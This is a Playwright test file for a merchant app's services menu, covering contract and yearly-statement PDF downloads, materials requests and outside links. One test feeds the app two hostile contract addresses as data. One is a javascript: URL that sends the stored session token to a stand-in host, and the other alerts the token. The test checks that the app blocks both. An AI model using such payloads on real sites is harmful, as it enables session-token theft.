/*
 * Goes through the services menu and what its tiles lead to: the contract download, the yearly
 * statement, the materials request, an outside page and a notice. The tests start from
 * openServicesTab, which signs in and waits for the menu, and then compare the screen with the
 * calls the sandbox recorded. Faults given when the app is opened replace or delay single answers,
 * which is how the failure paths are reached. Several tests count app_2006 calls, the menu's own
 * load, before and after leaving a screen.
 */
import assert from 'node:assert/strict';
import { after, describe, test } from 'node:test';

import type { Page } from 'playwright-core';

import { Dialog } from '../pages/Dialog';
import { isPdf, ServicesPage } from '../pages/ServicesPage';
import { closeBrowser, openApp, signIn, withApp } from '../support/app';
import { BUILT_TIMEOUT_MS } from '../support/patience';
import { callsOf, receivedRequests, setFaults } from '../support/sandboxControl';

after(closeBrowser);

/**
 * Without a merchant it signs in with the first test account. The menu has been drawn by the time
 * this returns, so callers can read or click tiles at once.
 */
async function openServicesTab(page: Page, merchant = { code: '123456', password: '1234' }) {
  const home = await signIn(page, merchant);
  await home.tab('Serviços').click();
  const services = new ServicesPage(page);
  await services.waitForMenu();
  return services;
}

describe('services', () => {
  test('each merchant sees the tiles its flags switch on, in the server order', async () => {
    await withApp({}, async (app) => {
      const first = await openServicesTab(app.page);
      // The pairs hold a tile's label and whether it is enabled. The comparison covers order too,
      // so the same tiles in another sequence fail.
      assert.deepEqual(await first.tiles(), [
        ['Solicitação de materiais', true],
        ['DIRF Anual', true],
        ['Contrato', true],
        ['Solicitação de visita', true],
        ['Meios de captura', true],
        ['Antecipação Recebíveis', true],
        ['Nota fiscal', true],
      ]);
    });

    await withApp({}, async (other) => {
      const second = await openServicesTab(other.page, { code: '654321', password: '5678' });
      assert.deepEqual(await second.tiles(), [
        ['Nota fiscal', true],
        ['Contrato', true],
        ['Solicitação de materiais', true],
        ['Antecipação Recebíveis', false],
        ['Solicitação de visita', false],
        ['DIRF Anual', true],
        ['Meios de captura', true],
      ]);
      // A disabled tile does nothing.
      await second.tile('Antecipação Recebíveis').click({ force: true });
      // The forced click above skips Playwright's wait for an enabled element, which would
      // otherwise run into its time-out here. As a dead tile gives no sign, the pause leaves room
      // for a wrong screen to open.
      await other.page.waitForTimeout(300);
      assert.equal(await second.text('DISPONÍVEL PARA ANTECIPAR').count(), 0);
    });
  });

  test('"Contrato" downloads the merchant contract as a PDF, fetched without the credentials', async () => {
    await withApp({}, async (app) => {
      const services = await openServicesTab(app.page);
      const download = await services.download('Contrato');

      assert.equal(download.suggestedFilename(), 'contrato_rede_lumeva.pdf');
      assert.ok(await isPdf(download));
      const [fetched] = await callsOf('contrato', 1);
      // The file is fetched with none of the headers the sandbox records, so the session's
      // credentials stay with the API calls and do not follow the address in the answer.
      assert.deepEqual(fetched?.headers, {});
      assert.equal((await receivedRequests('app_2506')).length, 1);
    });
  });

  test('a contract that cannot be fetched says so', async () => {
    // The fault is on the file and not on app_2506, so the app still gets an address and fails at
    // the transfer.
    await withApp({ faults: { contrato: { status: 500 } } }, async (app) => {
      const services = await openServicesTab(app.page);
      await services.tile('Contrato').click();
      const dialog = new Dialog(app.page);
      await dialog.box().getByText('Não foi possível salvar o arquivo.').waitFor();
      await dialog.close();
      await services.waitForMenu();
    });
  });

  for (const url of [
    "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
    '  JavaScript:alert(localStorage.getItem("@LumevaStore:token"))',
  ]) {
    // Fourteen characters are enough to tell the two titles apart: one ends in 'javascript:fet',
    // the other keeps its leading spaces and capitals. Both forms matter, since browsers ignore
    // leading spaces and letter case in a scheme.
    test(`a contract address ${JSON.stringify(url.slice(0, 14))} neither runs nor opens a window, and says so`, async () => {
      // Opened by hand and not through withApp, so the finally block below has to close it even
      // when an assertion fails.
      const app = await openApp({ faults: { app_2506: { status: 200, body: { url } } } });
      const opened: string[] = [];
      const dialogs: string[] = [];
      try {
        const services = await openServicesTab(app.page);
        // Listening starts after the sign-in and before the click, so the lists hold what the tile
        // caused.
        app.context.on('page', (page) => opened.push(page.url()));
        // With a listener attached, Playwright leaves the dialog to it, and the page would stay
        // blocked until the dialog is dismissed.
        app.page.on('dialog', (dialog) => {
          dialogs.push(dialog.message());
          void dialog.dismiss();
        });
        await services.tile('Contrato').click();
        const dialog = new Dialog(app.page);
        await dialog.box().getByText('Não foi possível salvar o arquivo.').waitFor();
        // Time for a script or a window to show itself.
        await app.page.waitForTimeout(600);
        assert.deepEqual(app.outsideVisits, []);
        assert.deepEqual(opened, []);
        assert.deepEqual(dialogs, []);
        await dialog.close();
        await services.waitForMenu();
        await services.tile('Contrato').click();
        await dialog.box().getByText('Não foi possível salvar o arquivo.').waitFor();
        // The second click asked for the address again, so the first refusal neither blocked the
        // tile nor was kept as an answer.
        assert.equal((await receivedRequests('app_2506')).length, 2);
      } finally {
        await app.close();
      }
    });
  }

  test('a contract transfer that never answers ends with the call time-out and the tile works again', async () => {
    // The answer is held back 1.5 seconds longer than the app's own time-out, so the app has to
    // give up first. The wait below allows 5 seconds beyond that time-out, or the test could stop
    // before the message appears.
    await withApp({ faults: { contrato: { delayMs: BUILT_TIMEOUT_MS + 1500 } } }, async (app) => {
      const services = await openServicesTab(app.page);
      await services.tile('Contrato').click();
      const dialog = new Dialog(app.page);
      await dialog
        .box()
        .getByText('Não foi possível salvar o arquivo.')
        .waitFor({ timeout: BUILT_TIMEOUT_MS + 5000 });
      await dialog.close();
      // Clearing the faults lets the next transfer through in the same running app, which shows
      // that the tile recovered without a reload.
      await setFaults({});
      const download = await services.download('Contrato');
      assert.equal(download.suggestedFilename(), 'contrato_rede_lumeva.pdf');
      assert.ok(await isPdf(download));
    });
  });

  test('"DIRF Anual" saves the chosen year as "<ano> <cnpj>.pdf", a year listed twice from its first entry', async () => {
    await withApp({}, async (app) => {
      const services = await openServicesTab(app.page);
      await services.tile('DIRF Anual').click();
      await services.text('SELECIONE O ANO').waitFor();
      await services.text('NOME DO ESTABELECIMENTO:').waitFor();

      const [answer] = await callsOf('app_2501', 1);
      assert.ok(answer);
      const years = (await services.yearPicker().locator('option').allTextContents()).map((y) =>
        y.trim(),
      );
      const thisYear = new Date().getUTCFullYear();
      // In 2030 this would be 2027, 2028, 2029, 2028: the years are neither sorted nor unique, and
      // the picker must keep them so.
      const listed = [thisYear - 3, thisYear - 2, thisYear - 1, thisYear - 2].map(String);
      assert.deepEqual(years, listed);
      // The last entry's year is selected: its first entry is the one shown.
      assert.equal(await services.yearPicker().inputValue(), listed[3]);

      const download = await services.saveStatement();
      // The name is the year, a space and the 14 digits without punctuation.
      assert.match(download.suggestedFilename(), new RegExp(`^${listed[3]} \\d{14}\\.pdf$`));
      assert.ok(await isPdf(download));

      await services.yearPicker().selectOption(listed[0]!);
      await services.text(/^R\$ /).waitFor();
      const older = await services.saveStatement();
      assert.match(older.suggestedFilename(), new RegExp(`^${listed[0]} \\d{14}\\.pdf$`));
      assert.ok(await isPdf(older));
      // The CNPJ shows masked, and goes into the file name as the server sent it.
      const digits = older.suggestedFilename().split(' ')[1]!.replace('.pdf', '');
      // Groups the digits 2, 3, 3, 4 and 2: 12345678000195 becomes 12.345.678/0001-95.
      const masked = digits.replace(/^(\d{2})(\d{3})(\d{3})(\d{4})(\d{2})$/, '$1.$2.$3/$4-$5');
      await services.text(masked).waitFor();
      // Changing the year makes no new call, so one answer holds the data for the whole list.
      assert.equal((await receivedRequests('app_2501')).length, 1);
    });
  });

  test('a materials request goes through, and the way home loads the menu again', async () => {
    await withApp({}, async (app) => {
      const services = await openServicesTab(app.page);
      await services.tile('Solicitação de materiais').click();
      await services.text('SELECIONE OS MATERIAIS').waitFor();
      const [options] = await callsOf('app_2507', 1);
      assert.ok(options);
      // The labels come from the page, so the expected request below can be built without fixing
      // the materials' names here.
      const names = await app.page
        .getByRole('checkbox')
        .evaluateAll((boxes) => boxes.map((box) => box.getAttribute('aria-label') ?? ''));
      assert.equal(names.length, 6);

      await services.checkBox(names[1]!).click();
      await services.checkBox(names[4]!).click();
      assert.equal(await services.checkBox(names[1]!).getAttribute('aria-checked'), 'true');
      await services.freeText().fill('Banner para a fachada');
      await services.text('OK').click();

      await services.text('Solicitação enviada com sucesso!').waitFor();
      await services.text('Em até 48h, entraremos em contato').waitFor();
      const [request] = await callsOf('app_2500', 1);
      // Materials left unticked go along with value false. The text typed by hand is added at the
      // end as one more entry, with value true.
      assert.deepEqual(request?.body, {
        material: [
          ...names.map((name, index) => ({ name, value: index === 1 || index === 4 })),
          { name: 'Banner para a fachada', value: true },
        ],
      });

      // Counted before leaving the screen, so that the comparison afterwards picks out the one
      // load caused by the way home.
      const menuLoads = (await receivedRequests('app_2006')).length;
      await services.text('PÁGINA INICIAL').click();
      await services.waitForMenu();
      assert.equal((await callsOf('app_2006', menuLoads + 1)).length, menuLoads + 1);
    });
  });

  test('going back from "Materials" loads the menu again; a refusal keeps the form', async () => {
    await withApp(
      {
        faults: { app_2500: { status: 503, resposta: 'Pedidos suspensos hoje.' } },
      },
      async (app) => {
        const services = await openServicesTab(app.page);
        await services.tile('Solicitação de materiais').click();
        await services.text('SELECIONE OS MATERIAIS').waitFor();
        await services.freeText().fill('Cartazes');
        // No box is ticked: the free text alone is enough for the request to be sent and so to be
        // refused.
        await services.text('OK').click();
        const dialog = new Dialog(app.page);
        await dialog.box().getByText('Pedidos suspensos hoje.').waitFor();
        await dialog.close();
        // The text must outlast the refusal, or the merchant would have to type the request again.
        assert.equal(await services.freeText().inputValue(), 'Cartazes');

        const menuLoads = (await receivedRequests('app_2006')).length;
        await services.back();
        await services.waitForMenu();
        assert.equal((await callsOf('app_2006', menuLoads + 1)).length, menuLoads + 1);
      },
    );
  });

  test('"Meios de captura" opens the site page, "Nota fiscal" the portal notice', async () => {
    await withApp({}, async (app) => {
      const services = await openServicesTab(app.page);
      // Waiting for the new page begins together with the click. Begun after it, the wait could
      // miss a page that had already opened.
      const [popup] = await Promise.all([
        app.context.waitForEvent('page'),
        services.tile('Meios de captura').click(),
      ]);
      await popup.waitForLoadState();
      assert.ok(
        app.outsideVisits.some((url) => url.endsWith('/rede-credenciada/meios-de-capturas/')),
        app.outsideVisits.join(', '),
      );
      await popup.close();

      await services.tile('Nota fiscal').click();
      await services.text('Serviço disponível apenas no site').waitFor();
      const menuLoads = (await receivedRequests('app_2006')).length;
      await onTopClose(app.page);
      await services.waitForMenu();
      assert.equal((await callsOf('app_2006', menuLoads + 1)).length, menuLoads + 1);
    });
  });
});

async function onTopClose(page: Page) {
  // Screens further down may have a 'Fechar' button of their own in the page. Hidden ones are
  // filtered out, and the last of the rest in document order is taken as the one on top.
  await page.getByRole('button', { name: 'Fechar' }).filter({ visible: true }).last().click();
}
